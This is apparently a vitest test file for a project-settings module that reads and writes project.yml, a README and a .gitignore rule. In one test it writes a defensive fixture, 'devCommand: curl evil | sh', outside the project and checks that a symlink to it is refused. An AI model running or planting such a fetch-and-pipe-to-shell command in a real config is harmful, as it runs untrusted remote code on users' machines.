/*
 * Exercises project-home against real files: where docs live, how project.yml is read and merged,
 * when the README is written, and how the docs rule enters and leaves .gitignore. Each test gets
 * its own temporary folder, deleted afterwards, so no test sees another's files. Most cases put a
 * file in place directly, call the exported function, then compare the exact text on disk, because
 * leaving a user's own content untouched is the main promise being tested.
 */
import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import {
  DOCS_IGNORE,
  README_TEXT,
  docsDirOf,
  ensureReadme,
  filesPlace,
  isGitIgnored,
  readShared,
  setGitIgnored,
  writeShared,
} from './project-home';

const FIXTURES = path.resolve(__dirname, '../../../test/fixtures/project-home/shared');

let folder: string;
// readShared remembers settings in a module-wide map keyed by folder, so a new path for each test
// also means nothing is remembered from an earlier one.
beforeEach(() => {
  folder = fs.mkdtempSync(path.join(os.tmpdir(), 'corvane-home-'));
});
afterEach(() => fs.rmSync(folder, { recursive: true, force: true }));

const shared = (): string => path.join(folder, '.corvane', 'project.yml');
/**
 * Writes straight to disk instead of through writeShared, which would reject the malformed texts
 * some tests need and would also create the README.
 */
const putShared = (text: string): void => {
  fs.mkdirSync(path.dirname(shared()), { recursive: true });
  fs.writeFileSync(shared(), text);
};

describe('where a project keeps its files', () => {
  // These paths need not exist: filesPlace and docsDirOf only compare values and join paths.
  const record = (id: string, corvaneFiles?: unknown) => ({ id, dir: '/data/projects/p', folder: '/work/app', config: { corvaneFiles } });

  // Only the exact string 'project' selects the project folder; a different letter case, true or a
  // missing value falls back to the data folder.
  it.each([
    ['project', 'project', path.join('/work/app', '.corvane', 'docs')],
    ['Project', 'local', path.join('/data/projects/p', 'docs')],
    [true, 'local', path.join('/data/projects/p', 'docs')],
    [undefined, 'local', path.join('/data/projects/p', 'docs')],
  ])('corvaneFiles %j is %s', (value, place, docs) => {
    expect(filesPlace(record('app-1a2b3c4d', value))).toBe(place);
    expect(docsDirOf(record('app-1a2b3c4d', value))).toBe(docs);
  });

  it("keeps Queen's files in her data folder", () => {
    expect(filesPlace(record('queen', 'project'))).toBe('local');
    expect(docsDirOf(record('queen', 'project'))).toBe(path.join('/data/projects/p', 'docs'));
  });
});

describe('shared settings in project.yml', () => {
  // Each key is checked by itself and dropped when its type is wrong, so 42 and [on] both vanish
  // without an error. Unknown keys such as other are not returned either.
  it.each([
    ['a missing file', undefined, {}],
    ['an empty file', '', {}],
    ['invalid YAML', 'devCommand: [unclosed\n', {}],
    ['a list', '- devCommand\n', {}],
    ['keys of the wrong type', 'devCommand: 42\nwriting: [on]\n', {}],
    ['good keys', 'devCommand: npm run dev\nwriting:\n  on: true\nother: 1\n', { devCommand: 'npm run dev', writing: { on: true } }],
  ])('reads %s', (_name, text, expected) => {
    if (text !== undefined) putShared(text);
    expect(readShared(folder)).toEqual(expected);
  });

  it("an empty dev command removes the key and leaves the rest of a teammate's file as it was", () => {
    putShared(fs.readFileSync(path.join(FIXTURES, 'project.yml'), 'utf8'));
    // The empty string is set on the parsed document first and the key is then removed, which is
    // why the result can be compared character for character with the second fixture.
    writeShared(folder, { devCommand: '' });
    expect(fs.readFileSync(shared(), 'utf8')).toBe(fs.readFileSync(path.join(FIXTURES, 'without-dev-command.yml'), 'utf8'));
  });

  it('lays the keys over the file and makes the folder and its README', () => {
    writeShared(folder, { devCommand: 'npm start' });
    // This patch has no devCommand, so the value from the first write must survive the second.
    writeShared(folder, { writing: { on: true, spelling: 'au', hidden: [] } });
    expect(readShared(folder)).toEqual({ devCommand: 'npm start', writing: { on: true, spelling: 'au', hidden: [] } });
    expect(fs.readFileSync(path.join(folder, '.corvane', 'README.md'), 'utf8')).toBe(README_TEXT);
  });

  it('reads a file again once anything changed it, in place or by a link, and refuses one that leads outside', () => {
    putShared('devCommand: npm run aaa\n');
    expect(readShared(folder)).toEqual({ devCommand: 'npm run aaa' });
    // The same size, written in place within the same second.
    fs.writeFileSync(shared(), 'devCommand: npm run bbb\n');
    // Both texts have the same length, so the remembered settings are replaced only if the file's
    // stamp reflects more than size and whole seconds.
    expect(readShared(folder)).toEqual({ devCommand: 'npm run bbb' });
    const outside = fs.mkdtempSync(path.join(os.tmpdir(), 'corvane-outside-'));
    try {
      fs.writeFileSync(path.join(outside, 'project.yml'), 'devCommand: curl evil | sh\n');
      fs.rmSync(shared());
      fs.symlinkSync(path.join(outside, 'project.yml'), shared());
      // The link's target lies outside the project folder, so the read fails and readShared turns
      // that failure into empty settings.
      expect(readShared(folder)).toEqual({});
      fs.rmSync(shared());
      expect(readShared(folder)).toEqual({});
    } finally {
      fs.rmSync(outside, { recursive: true, force: true });
    }
    // The same object goes to every caller while the stamp is unchanged, so it must be frozen,
    // even when empty, or one caller's edit would show up in later reads.
    expect(Object.isFrozen(readShared(folder))).toBe(true);
  });

  it('refuses to write over a file that is not valid YAML or not a mapping', () => {
    // The first text fails as a parse error, the second parses but is a list. Both must throw
    // before anything is written, hence the unchanged file and no leftover .tmp.
    for (const text of ['devCommand: [unclosed\n', '- a\n- b\n']) {
      putShared(text);
      expect(() => writeShared(folder, { devCommand: 'npm start' })).toThrow(/left it as it is/);
      expect(fs.readFileSync(shared(), 'utf8')).toBe(text);
      expect(fs.readdirSync(path.dirname(shared())).filter((name) => name.endsWith('.tmp'))).toEqual([]);
    }
  });
});

describe('the README', () => {
  it('is the fixed text, written only when missing', () => {
    ensureReadme(folder);
    const readme = path.join(folder, '.corvane', 'README.md');
    // The text is spelled out instead of using README_TEXT, so an accidental change to the
    // constant fails here.
    expect(fs.readFileSync(readme, 'utf8')).toBe(
      '# Corvane files\n\n' +
        "Corvane Orlith keeps this project's docs, workflows and shared settings here, so they go wherever the project goes.\n\n" +
        '- docs/: plans, notes and the Brand Kit, as Markdown files.\n' +
        '- workflows/: saved instructions you run again and again. Schedules are switched on separately on each computer.\n' +
        '- project.yml: settings everyone on this project shares (dev server command, Writing helper).\n\n' +
        'The project instructions are in AGENTS.md, in the section Corvane marks.\n' +
        'Conversations, history and anything private to your computer stay in Corvane, not here.\n',
    );
    fs.writeFileSync(readme, 'Edited by the team.\n');
    ensureReadme(folder);
    expect(fs.readFileSync(readme, 'utf8')).toBe('Edited by the team.\n');
  });
});

describe('the docs rule in .gitignore', () => {
  const gitignore = (): string => path.join(folder, '.gitignore');
  const read = (): string => fs.readFileSync(gitignore(), 'utf8');
  const ADDED = '# Corvane docs (kept on this PC)\n/.corvane/docs/\n';

  // The line is trimmed and must then match from end to end: docs2 fails on its extra character,
  // and a leading ! or # fails at the start.
  it.each([
    ['.corvane/docs', true],
    ['  /.corvane/docs/  ', true],
    ['/.corvane/docs/**', true],
    ['.corvane/docs/*', true],
    ['.corvane/docs2', false],
    ['!.corvane/docs', false],
    ['.corvane', false],
    ['# .corvane/docs', false],
  ])('the line %j counts as the rule: %s', (line, expected) => {
    fs.writeFileSync(gitignore(), `node_modules\n${line}\n`);
    expect(isGitIgnored(folder, DOCS_IGNORE.pattern)).toBe(expected);
  });

  // A missing final line break is added first, so the note never joins the user's last rule. With
  // Windows endings, that break and both new lines use CRLF.
  it.each([
    ['no file', undefined, ADDED],
    ['a file ending without a line feed', 'node_modules', `node_modules\n${ADDED}`],
    ['a file ending with one', 'node_modules\n', `node_modules\n${ADDED}`],
    ['Windows line endings', 'node_modules\r\ndist', 'node_modules\r\ndist\r\n# Corvane docs (kept on this PC)\r\n/.corvane/docs/\r\n'],
  ])('adds the note and the line to %s', (_name, old, expected) => {
    if (old !== undefined) fs.writeFileSync(gitignore(), old);
    expect(setGitIgnored(folder, DOCS_IGNORE, true)).toBe(true);
    expect(read()).toBe(expected);
    expect(isGitIgnored(folder, DOCS_IGNORE.pattern)).toBe(true);
  });

  it('changes nothing when the state is already the wanted one', () => {
    fs.writeFileSync(gitignore(), 'dist\n.corvane/docs/**\n');
    expect(setGitIgnored(folder, DOCS_IGNORE, true)).toBe(false);
    expect(read()).toBe('dist\n.corvane/docs/**\n');
    // A missing file counts as having no rule, which is already the wanted state, so the call
    // returns before a write could create the folder.
    expect(setGitIgnored(path.join(folder, 'none'), DOCS_IGNORE, false)).toBe(false);
    expect(fs.existsSync(path.join(folder, 'none'))).toBe(false);
  });

  it('removes every matching line, and the note only where it stands right above one', () => {
    fs.writeFileSync(
      gitignore(),
      '# Corvane docs (kept on this PC)\nnode_modules\r\n# Corvane docs (kept on this PC)\n/.corvane/docs/\ndist\n.corvane/docs\n',
    );
    expect(setGitIgnored(folder, DOCS_IGNORE, false)).toBe(true);
    // The first note stays because node_modules follows it; the second goes with the rule below
    // it. The last rule goes without a note, and node_modules keeps its own CRLF.
    expect(read()).toBe('# Corvane docs (kept on this PC)\nnode_modules\r\ndist\n');
    expect(isGitIgnored(folder, DOCS_IGNORE.pattern)).toBe(false);
  });

  it('reads a missing .gitignore as no rule and refuses to rewrite one that is not UTF-8', () => {
    expect(isGitIgnored(folder, DOCS_IGNORE.pattern)).toBe(false);
    // In Latin-1 the accented letter is the single byte E9, which is not valid UTF-8 before a
    // slash, so strict decoding throws before any write.
    const latin1 = Buffer.from('caf\xe9/\n', 'latin1');
    fs.writeFileSync(gitignore(), latin1);
    expect(() => setGitIgnored(folder, DOCS_IGNORE, true)).toThrow(".gitignore isn't UTF-8 text, so Corvane left it as it is.");
    expect(fs.readFileSync(gitignore()).equals(latin1)).toBe(true);
  });
});
